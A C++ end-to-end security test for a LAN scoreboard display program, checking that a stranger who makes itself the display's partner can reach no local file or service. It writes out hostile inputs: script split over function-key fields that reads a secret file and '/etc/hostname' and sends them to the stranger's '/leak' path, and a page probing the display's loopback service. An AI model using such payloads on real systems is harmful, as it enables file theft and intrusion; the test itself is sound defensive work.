// A stranger on the LAN makes itself the partner of a real display with
// two datagrams, a member search and a partner request, and then uses the
// partner's commands. What it can reach that way is watched from outside:
// an HTTP server on the stranger's host sees what the display's web cover
// asks for, a service on the display host's loopback and own address sees
// whether a page got to it, and the program folder shows what was saved.
//
// The stranger's sockets are made inside its host's network namespace by a
// thread that enters it only while it makes them.
#include "host_tap.h"
#include "lan_host.h"
#include "scripted_partner.h"

#include "platform/text/cp932.h"

#include <gtest/gtest.h>

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <csignal>
#include <filesystem>
#include <fstream>
#include <functional>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

namespace mirelo::testing {
namespace {

const char* const kProgram = "mirelo-arvo-scoreboard";
constexpr int kServicePort = 7799;

bool waitUntilRuns(qint64 pid)
{
    return waitUntil([pid] { return runsProgram(pid, kProgram); }, 10000, 10);
}

int tcpListenerIn(const std::string& nsPath, int port)
{
    return socketInHost(nsPath, [port] {
        int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        const int on = 1;
        ::setsockopt(fd, SOL_SOCKET, SO_REUSEADDR, &on, sizeof on);
        sockaddr_in where{};
        where.sin_family = AF_INET;
        where.sin_port = htons(static_cast<uint16_t>(port));
        where.sin_addr.s_addr = htonl(INADDR_ANY);
        if (fd >= 0 && (::bind(fd, reinterpret_cast<sockaddr*>(&where), sizeof where) != 0 || ::listen(fd, 16) != 0)) {
            ::close(fd);
            fd = -1;
        }
        return fd;
    });
}

// A small HTTP server on a listening socket: records the path of every
// request and answers each with what reply() gives for it.
class HttpRecorder {
public:
    using Reply = std::function<std::string(const std::string& path)>;
    HttpRecorder(int listener, Reply reply) : fd_(listener), reply_(std::move(reply))
    {
        if (fd_ >= 0)
            thread_ = std::thread([this] { serve(); });
    }
    ~HttpRecorder()
    {
        stop_ = true;
        if (thread_.joinable())
            thread_.join();
        if (fd_ >= 0)
            ::close(fd_);
    }
    bool ok() const { return fd_ >= 0; }
    std::vector<std::string> paths() const
    {
        std::lock_guard<std::mutex> lock(mutex_);
        return paths_;
    }
    bool waitFor(const std::string& path, int timeoutMs) const
    {
        return waitUntil([&] { return std::ranges::count(paths(), path) > 0; }, timeoutMs, 50);
    }
    bool waitForPrefix(const std::string& prefix, int timeoutMs) const
    {
        return waitUntil(
            [&] { return std::ranges::any_of(paths(), [&](const std::string& p) { return p.starts_with(prefix); }); },
            timeoutMs, 50);
    }
    std::string trace() const
    {
        std::string out;
        for (const std::string& p : paths())
            out += p + "\n";
        return out;
    }

private:
    void serve()
    {
        while (!stop_) {
            pollfd p{fd_, POLLIN, 0};
            if (::poll(&p, 1, 100) <= 0)
                continue;
            const int c = ::accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
            if (c < 0)
                continue;
            std::string request;
            char buf[4096];
            const auto until = Clock::now() + std::chrono::seconds(5);
            while (request.find("\r\n\r\n") == std::string::npos && Clock::now() < until) {
                pollfd q{c, POLLIN, 0};
                if (::poll(&q, 1, 100) <= 0)
                    continue;
                const ssize_t n = ::recv(c, buf, sizeof buf, 0);
                if (n <= 0)
                    break;
                request.append(buf, static_cast<std::size_t>(n));
            }
            const std::size_t start = request.find(' ');
            const std::size_t end = start == std::string::npos ? start : request.find(' ', start + 1);
            const std::string path = end == std::string::npos ? std::string("?") : request.substr(start + 1, end - start - 1);
            {
                std::lock_guard<std::mutex> lock(mutex_);
                paths_.push_back(path);
            }
            const std::string answer = reply_(path);
            (void)::send(c, answer.data(), answer.size(), MSG_NOSIGNAL);
            ::close(c);
        }
    }
    int fd_;
    Reply reply_;
    std::atomic<bool> stop_{false};
    mutable std::mutex mutex_;
    std::vector<std::string> paths_;
    std::thread thread_;
};

std::string httpOk(const std::string& type, const std::string& body)
{
    return "HTTP/1.0 200 OK\r\nContent-Type: " + type + "\r\nContent-Length: " + std::to_string(body.size()) +
           "\r\nConnection: close\r\n\r\n" + body;
}

bool waitForFile(const std::filesystem::path& file, int timeoutMs)
{
    return waitUntil([&] { return std::filesystem::exists(file); }, timeoutMs, 50);
}

bool contains(const std::vector<std::string>& paths, const std::string& needle)
{
    for (const std::string& p : paths)
        if (p.find(needle) != std::string::npos)
            return true;
    return false;
}

TEST(EndToEnd, AStrangerThatMadeItselfThePartnerReachesNoFileAndNoServiceOfTheDisplay)
{
    if (const std::string why = TestLan::unavailableReason(); !why.empty())
        GTEST_SKIP() << why;
    TestLan lan(2);
    ASSERT_TRUE(lan.ok());
    const std::string a = lan.address(1), b = lan.address(2);

    // The program in a folder of its own, with a secret beside the folder.
    QTemporaryDir scratch;
    ASSERT_TRUE(scratch.isValid());
    const std::filesystem::path root = scratch.path().toStdString();
    const std::filesystem::path folder = root / "program";
    std::filesystem::create_directories(folder);
    std::filesystem::create_directories(root / "outside");
    std::ofstream(root / "outside" / "secret.txt") << "OUTSIDE-SECRET";

    // What the display host offers on its loopback and own address.
    HttpRecorder service(tcpListenerIn(lan.namespacePath(1), kServicePort),
                         [](const std::string&) { return httpOk("text/plain", "SERVICE-SECRET"); });
    ASSERT_TRUE(service.ok());
    // The stranger's web server: a page that tries the display's services
    // and beacons back when it is done.
    const std::string local = "http://127.0.0.1:" + std::to_string(kServicePort);
    const std::string own = "http://" + a + ":" + std::to_string(kServicePort);
    const std::string page = "<html><body><script>\n"
                             "function b(w) { new Image().src = '/beacon?' + w; }\n"
                             "var left = 3;\n"
                             "function one(w) { b(w); if (--left == 0) b('done'); }\n"
                             "function img(w, src) { var i = new Image(); i.onload = i.onerror = function () { one(w); };"
                             " i.src = src; }\n"
                             "img('loopback', '" + local + "/img');\n"
                             "img('own', '" + own + "/own');\n"
                             "fetch('" + local + "/fetch', {mode: 'no-cors'}).then(function () { one('fetch'); },"
                             " function () { one('fetch'); });\n"
                             "</script></body></html>";
    HttpRecorder web(tcpListenerIn(lan.namespacePath(2), 80), [&](const std::string& path) {
        if (path == "/page.html")
            return httpOk("text/html", page);
        return httpOk("text/plain", "");
    });
    ASSERT_TRUE(web.ok());
    {
        // The stranger's server answers the display's host.
        const int c = socketInHost(lan.namespacePath(1), [] { return ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0); });
        const sockaddr_in to = addressOf(b, 80);
        ASSERT_EQ(::connect(c, reinterpret_cast<const sockaddr*>(&to), sizeof to), 0) << b;
        const std::string get = "GET /check HTTP/1.0\r\n\r\n";
        (void)::send(c, get.data(), get.size(), MSG_NOSIGNAL);
        EXPECT_TRUE(web.waitFor("/check", 10000)) << web.trace();
        ::close(c);
    }

    // The test's own engine settings reach no host at all; the display's
    // engine may reach the two hosts of the test LAN and its loopback, and
    // still looks no name up.
    QProcessEnvironment engine;
    engine.insert(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"),
                  QString::fromStdString("--host-resolver-rules=\"MAP * ~NOTFOUND, EXCLUDE 127.0.0.1, EXCLUDE localhost, "
                                         "EXCLUDE " + a + ", EXCLUDE " + b + "\""));
    QProcess* display =
        lan.start(1, TestLan::binary(kProgram), TestLan::inFolder(QString::fromStdString(folder.string()), engine));
    ASSERT_TRUE(waitUntilRuns(display->processId())) << display->readAll().toStdString();
    ScriptedPartner stranger(lan.namespacePath(2));
    ASSERT_TRUE(stranger.ok());
    ASSERT_TRUE(stranger.becomePartner(b, a, 30000));

    // Script into the function key texts, and the settings saved as a page
    // of the program folder: the save is refused as a missing file.
    // Saving is refused until the display's start-up timer has settled its
    // program folder: a save that lands tells that the commands now work.
    bool settled = false;
    for (const auto until = Clock::now() + std::chrono::seconds(40); !settled && Clock::now() < until;) {
        stranger.acceptPartnerRequests(b, a);
        EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"615:first.dp9:x"}));
        settled = waitForFile(folder / "first.dp9", 1000);
    }
    ASSERT_TRUE(settled);
    // The page reads two files and goes to the stranger with them (a local
    // page may open a page of the network). A value holds at most 99 bytes
    // and no colon: the script runs on over three function keys, the
    // lines between them commented out, and makes the scheme's colon itself.
    EXPECT_TRUE(stranger.sendBatch(display->processId(), a,
                                   {"803:false:x",
                                    "040:<script>function r(p){x=new XMLHttpRequest;x.open('GET',p,0);x.send();"
                                    "return x.responseText}/*:x",
                                    "041:*/u='http'+String.fromCharCode(58)+'//" + b + "/leak?';/*:x",
                                    "042:*/location=u+escape(r('../outside/secret.txt')+r('/etc/hostname'))</script>:x",
                                    "615:x.html:x"}));
    std::vector<std::string> replies;
    EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
                                 20000, &replies));
    // A settings file is saved as before.
    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"615:saved.dp9:x"}));
    ASSERT_TRUE(waitForFile(folder / "saved.dp9", 20000));
    EXPECT_FALSE(std::filesystem::exists(folder / "x.html"));

    // The page that was to be shown, then a page of the stranger's.
    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"404:x.html:x", "405:true:x"}));
    EXPECT_FALSE(web.waitForPrefix("/leak", 10000)) << web.trace();
    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"405:false:x", "404:*" + b + "/page.html:x", "405:true:x"}));
    ASSERT_TRUE(web.waitFor("/beacon?done", 60000)) << web.trace();
    // Nor may the stranger name the display's loopback itself.
    EXPECT_TRUE(stranger.sendBatch(display->processId(), a, {"618:*127.0.0.1/:x"}));
    EXPECT_TRUE(stranger.receive(stranger.monitor(), "$set$" + text::sj("603:指定されたファイルが無い:ビットマップ背景読み込み時のエラー"),
                                 20000));

    EXPECT_FALSE(contains(web.paths(), "/leak")) << web.trace();
    EXPECT_TRUE(service.paths().empty()) << service.trace();

    ::kill(static_cast<pid_t>(display->processId()), SIGTERM);
    ASSERT_TRUE(display->waitForFinished(15000));
    EXPECT_EQ(display->exitCode(), 0) << display->readAll().toStdString();
}

} // namespace
} // namespace mirelo::testing
